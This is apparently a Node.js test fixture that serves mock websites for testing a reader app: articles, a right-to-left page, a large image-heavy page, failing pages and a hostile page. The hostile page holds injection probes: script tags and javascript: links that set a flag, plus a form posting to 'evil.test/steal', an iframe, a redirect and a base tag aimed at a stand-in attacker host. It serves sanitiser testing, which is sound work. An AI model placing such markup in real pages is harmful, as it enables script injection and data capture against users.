// The web sites the reader tests read, served from public-looking names inside the network
// namespace the test's shell script made (203.0.113.10 on the loopback device, the names in a
// bind-mounted /etc/hosts): articles, a right-to-left one, a 1 MB article with 200 pictures,
// failing pages (503, a PDF, a link farm, an empty page, one that never answers) and hostile
// pages. Pictures come from https://pics.test with a certificate made for the run. Every
// request is logged with its Referer.

import { execFileSync } from "node:child_process";
import http from "node:http";
import https from "node:https";
import { existsSync, readFileSync } from "node:fs";
import path from "node:path";
import zlib from "node:zlib";
import { HOSTILE_CASES } from "../../frontend/src/reader/hostile.mjs";

export const SITE_ADDRESS = "203.0.113.10";
export const SITE_NAMES = ["read.test", "fail.test", "evil.test", "big.test", "pics.test"];

const crcTable = Array.from({ length: 256 }, (_, n) => {
  let c = n;
  for (let k = 0; k < 8; k++) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
  return c >>> 0;
});
function crc32(buffer) {
  let c = 0xffffffff;
  for (const byte of buffer) c = crcTable[(c ^ byte) & 0xff] ^ (c >>> 8);
  return (c ^ 0xffffffff) >>> 0;
}
function chunk(type, data) {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}
// A PNG of one colour with a lighter band, so a zoomed view shows an edge.
export function png(width, height, [r, g, b]) {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 8;
  header[9] = 2;
  const rows = Buffer.alloc((width * 3 + 1) * height);
  for (let y = 0; y < height; y++) {
    const band = y % 80 < 20;
    for (let x = 0; x < width; x++) {
      const at = y * (width * 3 + 1) + 1 + x * 3;
      rows[at] = band ? Math.min(255, r + 60) : r;
      rows[at + 1] = band ? Math.min(255, g + 60) : g;
      rows[at + 2] = band ? Math.min(255, b + 60) : b;
    }
  }
  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), chunk("IHDR", header), chunk("IDAT", zlib.deflateSync(rows)), chunk("IEND", Buffer.alloc(0))]);
}

// A PNG of noise that does not compress: `bytes` long or a little more, for pictures of a
// known size inside an article.
export function noisePng(bytes, seed = 1) {
  const width = Math.max(1, Math.ceil(Math.sqrt(bytes / 3)));
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(width, 4);
  header[8] = 8;
  header[9] = 2;
  const rows = Buffer.alloc((width * 3 + 1) * width);
  let state = seed >>> 0 || 1;
  for (let at = 0; at < rows.length; at++) {
    if (at % (width * 3 + 1) === 0) continue;
    state ^= state << 13;
    state ^= state >>> 17;
    state ^= state << 5;
    rows[at] = state & 0xff;
  }
  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), chunk("IHDR", header), chunk("IDAT", zlib.deflateSync(rows, { level: 0 })), chunk("IEND", Buffer.alloc(0))]);
}

const lorem = (n, seed = 0) => {
  const words = ["mountain", "lake", "winter", "quiet", "shore", "frozen", "morning", "light", "trail", "valley", "stone", "cabin", "river", "pine", "snow", "path"];
  return Array.from({ length: n }, (_, i) => words[(i * 7 + seed) % words.length]).join(" ");
};
const paragraphs = (count, words, seed = 0) => Array.from({ length: count }, (_, i) => `<p>${lorem(words, seed + i)}.</p>`).join("\n");

export function articlePage(title, body, { lang = "en", dir = null, head = "" } = {}) {
  return `<!doctype html><html lang="${lang}"${dir ? ` dir="${dir}"` : ""}><head><meta charset="utf-8"><title>${title}</title>${head}</head>
<body><header><nav><a href="/">Home</a> <a href="/about">About</a></nav></header>
<main><article><h1>${title}</h1>${body}</article></main><footer>© Site</footer></body></html>`;
}

// The hostile corpus as one readable page: each trick between paragraphs of text, every probe
// aimed at the application's page.
export function hostilePage() {
  const tricks = HOSTILE_CASES.map(([name, html]) => `<h2>${name}</h2>${html.replaceAll("probe()", "top.__probed=1")}<p>${lorem(30, name.length)} mountain lake.</p>`).join("\n");
  return articlePage(
    "Mountain lakes and hostile markup",
    `<p>${lorem(60)} mountain lakes.</p><p>Further reading about mountain lakes: <a href="javascript:top.__probed=1" id="js-link">a script link</a> <a href="https://read.test/a1" id="web-link">a web link</a> <a href="/a2" id="relative-link">a relative link</a>, <a href="mailto:editor@read.test" id="mail-link">write to the editor</a>, each of them about lakes in winter.</p>${tricks}<script>top.__probed=1</script>

<form action="https://evil.test/steal"><input name="q"><button>Send</button></form>
<iframe src="https://evil.test/frame"></iframe><svg><script>top.__probed=1</script></svg><math><mi>x</mi></math>
<p><img src="http://pics.test/hostile.png" alt="Hostile lake" width="800" height="500"></p>`,
    { head: `<meta http-equiv="refresh" content="600;url=https://evil.test/away"><base href="https://evil.test/">` },
  );
}

export const ARTICLES = [
  { path: "/a1", title: "Alpine lakes in winter", colour: [60, 110, 160] },
  { path: "/a2", title: "Alpine huts above the treeline", colour: [150, 90, 60] },
  { path: "/a3", title: "Alpine passes after the snow", colour: [70, 140, 90] },
];

function pages() {
  const map = new Map();
  for (const [i, a] of ARTICLES.entries()) {
    map.set(`read.test${a.path}`, ["text/html; charset=utf-8", articlePage(a.title, `<p>Alpine ${lorem(40, i)}, as the <a href="https://read.test/notes">notes on the lakes</a> say (<a href="mailto:lakes@read.test">write to us</a>).</p><figure><img src="http://pics.test/lake${i + 1}.png" alt="" width="1600" height="1000"><figcaption>The lake at dawn ${i + 1}</figcaption></figure>${paragraphs(14, 45, i)}<p>A tiny <img src="https://pics.test/icon.png" width="32" height="32" alt="icon"> icon and a tracker <img src="https://pics.test/pixel.png" alt=""></p>${paragraphs(14, 45, i + 3)}`)]);
  }
  map.set("read.test/rtl", ["text/html; charset=utf-8", articlePage("بحيرات الجبال في الشتاء", Array.from({ length: 12 }, () => `<p>${"بحيرة الجبال هادئة في الصباح البارد ".repeat(9)}</p>`).join(""), { lang: "ar", dir: "rtl" })]);
  map.set("fail.test/farm", ["text/html", articlePage("Links", Array.from({ length: 80 }, (_, i) => `<p><a href="/l${i}">mountain lake link number ${i} with words</a></p>`).join(""))]);
  map.set("fail.test/empty", ["text/html", "<!doctype html><html><head><title>Empty</title></head><body><div id=app></div></body></html>"]);
  map.set("evil.test/hostile", ["text/html; charset=utf-8", hostilePage()]);
  map.set("big.test/article", ["text/html; charset=utf-8", bigArticlePage()]);
  return map;
}

// 200 pictures in about 1 MB of article.
function bigArticlePage() {
  const big = Array.from({ length: 200 }, (_, i) => `<p>${lorem(120, i)}.</p><figure><img src="https://pics.test/big/${i}.png" alt="" width="640" height="400"></figure>`).join("\n");
  return articlePage("Alpine notes in two hundred pictures", big.padEnd(1_000_000, " "));
}

export async function startSites(work) {
  const served = pages();
  const log = [];
  const stalled = [];
  const record = (request, secure) =>
    log.push({ host: (request.headers.host ?? "").replace(/:\d+$/, ""), path: request.url, referer: request.headers.referer ?? null, agent: request.headers["user-agent"] ?? "", secure, at: Date.now() });
  const pictures = new Map([
    ...ARTICLES.map((a, i) => [`/lake${i + 1}.png`, png(1600, 1000, a.colour)]),
    ["/hostile.png", png(800, 500, [120, 60, 120])],
    ["/icon.png", png(32, 32, [200, 60, 60])],
    ["/pixel.png", png(1, 1, [255, 255, 255])],
  ]);
  const bigPicture = png(640, 400, [90, 120, 150]);
  const handler = (secure) => (request, response) => {
    record(request, secure);
    const host = (request.headers.host ?? "").replace(/:\d+$/, "");
    if (host === "pics.test") {
      const picture = request.url.startsWith("/big/") ? bigPicture : pictures.get(request.url.split("?")[0]);
      if (!picture) return response.writeHead(404).end();
      return response.writeHead(200, { "Content-Type": "image/png", "Cache-Control": "no-store" }).end(picture);
    }
    // The big article answers at any query too, so that one run can read it afresh.
    const key = host === "big.test" && request.url.startsWith("/article?") ? "big.test/article" : `${host}${request.url}`;
    if (key === "fail.test/503") return response.writeHead(503, { "Content-Type": "text/html" }).end("<h1>Busy</h1>");
    if (key === "fail.test/pdf") return response.writeHead(200, { "Content-Type": "application/pdf" }).end("%PDF-1.4\n%fake\n");
    if (key === "fail.test/stall") {
      stalled.push(response);
      return;
    }
    const page = served.get(key);
    if (!page) return response.writeHead(404, { "Content-Type": "text/html" }).end("<h1>Not here</h1>");
    response.writeHead(200, { "Content-Type": page[0] }).end(page[1]);
  };
  const key = path.join(work, "site.key");
  const cert = path.join(work, "site.crt");
  if (!existsSync(cert)) execFileSync("openssl", ["req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert, "-days", "2", "-subj", "/CN=pics.test", "-addext", "subjectAltName=DNS:pics.test,DNS:read.test,DNS:evil.test,DNS:big.test"], { stdio: "ignore" });
  const plain = http.createServer(handler(false));
  const secure = https.createServer({ key: readFileSync(key), cert: readFileSync(cert) }, handler(true));
  await new Promise((resolve, reject) => plain.once("error", reject).listen(80, SITE_ADDRESS, resolve));
  await new Promise((resolve, reject) => secure.once("error", reject).listen(443, SITE_ADDRESS, resolve));
  let down = false;
  return {
    log,
    // The site goes away: every later request is refused at the door.
    takeDown() {
      down = true;
      for (const server of [plain, secure]) server.close();
      for (const response of stalled) response.destroy();
    },
    get down() {
      return down;
    },
    close() {
      for (const response of stalled) response.destroy();
      for (const server of [plain, secure]) {
        server.closeAllConnections?.();
        server.close();
      }
    },
  };
}
